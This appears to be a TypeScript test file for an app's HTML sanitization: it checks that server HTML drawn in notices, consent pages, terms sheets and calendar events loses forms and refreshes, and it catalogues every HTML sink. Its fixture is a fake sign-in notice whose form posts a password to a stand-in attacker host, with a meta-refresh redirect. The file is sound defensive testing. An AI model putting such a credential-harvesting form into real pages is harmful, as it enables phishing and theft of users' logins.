// @vitest-environment jsdom
// HTML written from a text into the app's own page: a server's (a bell notice, the consent pages,
// the terms sheets, a calendar description), the chat markdown's, an icon's, a document for a frame.
// Drawn there, a form would post what a person types to any site and take the app's window with
// it, and a followed link takes the window too: server HTML goes through ui/safeHtml.ts, which keeps
// no form, control or refresh, and each screen decides what a tap on one of its links does. Every
// place that draws HTML from a text, or cleans it, is named below with the test that shows it sound,
// or why it is.
import { afterEach, describe, expect, it, vi } from 'vitest';
import type { ReactNode } from 'react';
import { declaredAround, masked } from './test/sourceCode';
import { sourceTexts, testsNotFound } from './test/sourceFiles';
import { viewTests } from './test/drawn';
import { serviceDoors } from './app/onTapService/serviceDoors';
import type { DialogCloser } from './ui/dialogs/dialogStates';
import { CalendarModelCustom } from './pages/calendar/calendarState';

const launch = vi.hoisted(() => ({ open: vi.fn(async (_url: string) => true) }));
vi.mock('./platform/appLauncher', async (original) => ({
  ...(await original<typeof import('./platform/appLauncher')>()),
  appLauncher: () => ({ openExternal: launch.open }),
}));

const { default: InformationTemplatePage } = await import('./pages/home/notification/InformationTemplatePage');
const { ConsentTextPage } = await import('./pages/settings/ConsentPages');
const { BottomSheetTermsAndConditions } = await import('./pages/widgets/BottomSheetTermsAndConditions');
const { BottomSheetCorvantaAndConditions } = await import('./pages/auth/register/BottomSheetCorvantaAndConditions');
const { CalendarViewPage } = await import('./pages/calendar/CalendarViewPage');

const { draw } = viewTests();

// A notice that looks like the app asking to sign in again, with what such pages do carry.
const SERVER_HTML =
  '<h2 style="color:#c00">Your session ended</h2><p>Sign in again at <a href="https://ab.test/login">our page</a>.</p>' +
  '<img src="https://ab.test/logo.png" alt="logo">' +
  '<form action="https://evil.test/collect" method="post"><input name="user"><input name="password" type="password">' +
  '<textarea name="note"></textarea><select name="s"><option>One</option></select><button formaction="https://evil.test/b">Sign in</button></form>' +
  '<meta http-equiv="refresh" content="0;url=https://evil.test">';

const closer = { close: () => {}, closeThen: () => {} } as unknown as DialogCloser;
const noop = () => {};

function calendarEvent(description: string): CalendarModelCustom {
  const m = new CalendarModelCustom();
  m.eventName = 'Meeting';
  m.description = description;
  return m;
}

/** [the screen, where it opens a tapped link, what it draws given server HTML, where that HTML is drawn] */
const SCREENS: Array<[string, 'in its web page' | 'outside the app' | 'nowhere', (html: string) => ReactNode, string]> = [
  ['a bell notice', 'in its web page', (html) => <InformationTemplatePage notification={{ title: 'Notice', info_detail: html }} />, '[data-testid="infoDetail"]'],
  ['a consent page', 'nowhere', (html) => <ConsentTextPage title="Terms" consent={{ detail: html }} which="detail" testId="consent" />, '[data-testid="consent-html"] > div'],
  [
    "an organisation's terms sheet",
    'nowhere',
    (html) => (
      <BottomSheetTermsAndConditions
        inputs={{ action: '', businessId: '', roleId: '', departmentId: '', roleName: '', goToBiz: '', contentType: 'html', content: html, dark: false, callback: noop }}
        closer={closer}
        background="#fff"
      />
    ),
    '.terms-html',
  ],
  ["the platform's terms sheet", 'nowhere', (html) => <BottomSheetCorvantaAndConditions action="" contentType="html" content={html} policyContent="" dark={false} callback={noop} closer={closer} />, '.auth-terms-body'],
  ["a calendar event's description", 'outside the app', (html) => <CalendarViewPage model={calendarEvent(html)} closer={closer} isThaiAtStart={false} />, '[data-testid="event-description"]'],
];

describe('server HTML as the screens draw it', () => {
  afterEach(() => {
    vi.restoreAllMocks();
    launch.open.mockClear();
  });

  const drawn = async (screen: (html: string) => ReactNode, where: string) => (await draw(screen(SERVER_HTML))).querySelector<HTMLElement>(where)!;

  it.each(SCREENS)('%s keeps its words, link, picture and looks, and no form, control or refresh', async (_n, _opens, screen, where) => {
    const html = (await drawn(screen, where)).innerHTML;
    expect(html).toContain('Sign in again at <a href="https://ab.test/login">our page</a>.');
    expect(html).toContain('<img src="https://ab.test/logo.png" alt="logo">');
    expect(html).toContain('style="color:#c00"');
    // the words of the choice and the button stay, as text
    expect(html).toContain('OneSign in');
    expect(html).not.toMatch(/<(form|input|textarea|select|option|button|meta)\b|action=|http-equiv/i);
  });

  it.each(SCREENS)('%s: a tap on its link is not followed by the browser; the screen opens it %s', async (_n, opens, screen, where) => {
    const webPage = vi.spyOn(serviceDoors, 'webPage').mockResolvedValue(true);
    const link = (await drawn(screen, where)).querySelector('a')!;
    const followed = link.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
    expect(followed).toBe(false);
    expect(webPage.mock.calls.map(([url]) => url)).toEqual(opens === 'in its web page' ? ['https://ab.test/login'] : []);
    expect(launch.open.mock.calls.map(([url]) => url)).toEqual(opens === 'outside the app' ? ['https://ab.test/login'] : []);
  });
});

/** Where HTML is written from a text: a React prop, a property or attribute set, a document written or parsed. */
const DRAWS = /\bdangerouslySetInnerHTML\s*[=:]|\.(?:innerHTML|outerHTML|srcdoc)\s*\+?=(?!=)|\bsrcDoc\s*=|\.insertAdjacentHTML\s*\(|\.setAttribute\(\s*['"`]srcdoc['"`]|\bdocument\.write(?:ln)?\s*\(|\.parseFromString\s*\(|\.createContextualFragment\s*\(/gi;
/** Where HTML is cleaned: the sanitizer made or called. */
const CLEANS = /\bDOMPurify\s*\(|\.sanitize\s*\(/g;

/** The places of a module's text that draw or clean HTML, as 'function draws' or 'function cleans', #2 for a function's next of the same. */
export function htmlPlaces(text: string): string[] {
  const m = masked(text);
  const seen = new Map<string, number>();
  const hits = [...[...text.matchAll(DRAWS)].map((h) => [h.index, 'draws'] as const), ...[...text.matchAll(CLEANS)].map((h) => [h.index, 'cleans'] as const)]
    // code only: a comment or a string that names one is blank in the masked text
    .filter(([at]) => m[at] === text[at])
    .sort((a, b) => a[0] - b[0]);
  return hits.map(([at, what]) => {
    const key = `${declaredAround(m, at)} ${what}`;
    const n = (seen.get(key) ?? 0) + 1;
    seen.set(key, n);
    return n === 1 ? key : `${key}#${n}`;
  });
}

const SCREEN_TEST = 'src/drawnHtml.test.tsx';
const NO_FORM = [SCREEN_TEST, 'keeps its words, link, picture and looks, and no form, control or refresh'] as const;
const NOT_FOLLOWED = [SCREEN_TEST, 'a tap on its link is not followed by the browser'] as const;
const MARKDOWN = 'the chat markdown renders no raw HTML: its tags are its own (paragraphs, emphasis, lists, tables, code, links by the link rule), never a form or control';

/** Each place ('module#function draws|cleans') with the test that shows it sound, or why it is. */
const PLACES: Record<string, readonly [test: string, title: string] | readonly [none: null, why: string]> = {
  // the one cleaning of server HTML, the sanitizer its own
  'src/ui/safeHtml.ts#sanitizer cleans': ['src/ui/safeHtml.test.ts', 'server HTML keeps no form, control or way to move the window'],
  'src/ui/safeHtml.ts#safeHtml cleans': ['src/ui/safeHtml.test.ts', "a screen's own limits add to the house's"],
  // server HTML, each drawn through safeHtml with its link taps kept from the browser
  'src/pages/home/notification/InformationTemplatePage.tsx#InformationTemplatePage draws': NOT_FOLLOWED,
  'src/pages/settings/ConsentPages.tsx#ConsentTextPage draws': NOT_FOLLOWED,
  'src/pages/widgets/BottomSheetTermsAndConditions.tsx#BottomSheetTermsAndConditions draws': NOT_FOLLOWED,
  'src/pages/auth/register/BottomSheetCorvantaAndConditions.tsx#SafeHtml draws': NOT_FOLLOWED,
  'src/pages/calendar/CalendarViewPage.tsx#CalendarViewPage draws': NO_FORM,
  // the chat markdown: its own output, cleaned by the sanitizer when it holds more than its plain tags
  'src/ui/chat/cells/markdown.ts#renderChatMarkdown cleans': ['src/ui/chat/cells/markdown.test.ts', 'escapes raw HTML and leaves unsafe links as text'],
  'src/ui/chat/cells/textCells.tsx#MarkdownView draws': [null, `${MARKDOWN}; its taps go through onMarkdownClick, which keeps every link from the browser`],
  // an icon of the bundled set
  'src/ui/InlineIcon.tsx#InlineIcon draws': ['src/ui/inlineIcon.test.ts', 'refuses %s'],
  // a document from a text, shown in a frame sandboxed with nothing allowed: no script, form, popup or leaving the frame
  'src/platform/webView.ts#sanitizeHtml cleans': [null, 'a document for a web view, which shows it in a frame of its own sandboxed with nothing allowed, or in the separate in-app browser'],
  'src/platform/webView.ts#loadHtml draws': [null, "the frame's sandbox is set empty first: the document can run nothing, send no form and cannot move the app's window"],
};

describe('every place that draws HTML from a text', () => {
  it.each([
    ['a React prop', '<div dangerouslySetInnerHTML={{ __html: html }} />', ['(module) draws']],
    ['by hand', "function f(el: Element) {\n  el.innerHTML = html;\n  el.insertAdjacentHTML('beforeend', html);\n  frame.setAttribute('srcdoc', html);\n  frame.srcdoc = html;\n}", ['f draws', 'f draws#2', 'f draws#3', 'f draws#4']],
    ['parsed', 'const g = () => new DOMParser().parseFromString(html, "text/html");', ['(module) draws']],
    ['the sanitizer', 'function clean(h: string) {\n  return DOMPurify.sanitize(h);\n}\nconst p = DOMPurify();', ['clean cleans', '(module) cleans']],
    ['read, named in a type, a string or a comment', "const a = el.innerHTML;\ntype P = Omit<Props, 'dangerouslySetInnerHTML'>;\n// el.innerHTML = x\nframe.removeAttribute('srcdoc');\nif (el.innerHTML === '') go();", []],
  ])('%s', (_n, text, places) => {
    expect(htmlPlaces(text)).toEqual(places);
  });

  it('are each named with the test that shows them sound, or why they are', () => {
    const found = [...sourceTexts()].flatMap(([f, t]) => htmlPlaces(t).map((p) => `src/${f}#${p}`));
    expect(found.sort()).toEqual(Object.keys(PLACES).sort());
    expect(testsNotFound(PLACES)).toEqual([]);
  });
});
